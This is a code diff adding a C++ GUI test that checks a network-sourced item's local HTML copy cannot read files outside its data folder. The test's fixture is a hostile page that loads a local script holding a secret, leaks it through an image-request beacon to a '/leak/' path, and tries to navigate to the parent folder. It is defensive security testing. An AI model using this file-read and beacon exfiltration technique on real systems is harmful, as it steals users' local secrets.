@@ -7,6 +7,7 @@
 
 #include <algorithm>
 #include <filesystem>
+#include <fstream>
 #include <memory>
 #include <string>
 #include <vector>
@@ -178,6 +179,33 @@ TEST_F(HostileMenuTitles, TheSkipButtonShowsOnlyAValidItemsPageOfTheContentServe
   w().label("url").setText(page + "load.html");
   w().canvas("skip2").raiseMouseDown(1, 1);
   EXPECT_TRUE(test_support::runUntil([&] { return navigationTo(page); }));
+}
+
+// An item's local copy comes from the network too: shown from the data
+// folder, it reaches no local file outside it, neither to show it nor to read
+// it as a script and tell the server.
+TEST_F(HostileMenuTitles, AnItemsLocalCopyReachesNoFileOutsideTheDataFolder) {
+  const std::string secret = pages.write("secret.js", "var SECRET = 'key';");
+  const std::string folder = pages.uri("");
+  const morvane::ItemNames item = morvane::itemNames(morvane::listAddressPrefix() + "evil.txt");
+  ASSERT_TRUE(item.valid);
+  morvane::documentFolder(item)->CreateAsFolder();
+  const std::string copy = morvane::localIndexFile(item)->path();
+  std::ofstream(copy) << "<html><head><title>item</title><script src='" << secret
+                      << "'></script><script>new Image().src = 'http://" << server->hostPort()
+                      << "/leak/' + (self.SECRET || 'none');"
+                         "setTimeout(function () { location.href = '"
+                      << folder << "'; }, 300);</script></head><body>item</body></html>";
+  std::ofstream(morvane::completionMarker(item)->path()) << "";
+
+  gui::CommitLog shown(*w().w1);
+  server->requests.clear();
+  w().label("www").setText(morvane::listAddressPrefix() + "evil.txt");
+  w().canvas("skip2").raiseMouseDown(1, 1);
+  ASSERT_TRUE(test_support::runUntil([&] { return !server->requests.empty(); }));
+  test_support::runFor(1000);
+  EXPECT_EQ(server->requests, std::vector<std::string>{"/leak/none"});
+  EXPECT_EQ(shown.pages, std::vector<std::string>{"file://" + copy});
 }
 
 }  // namespace
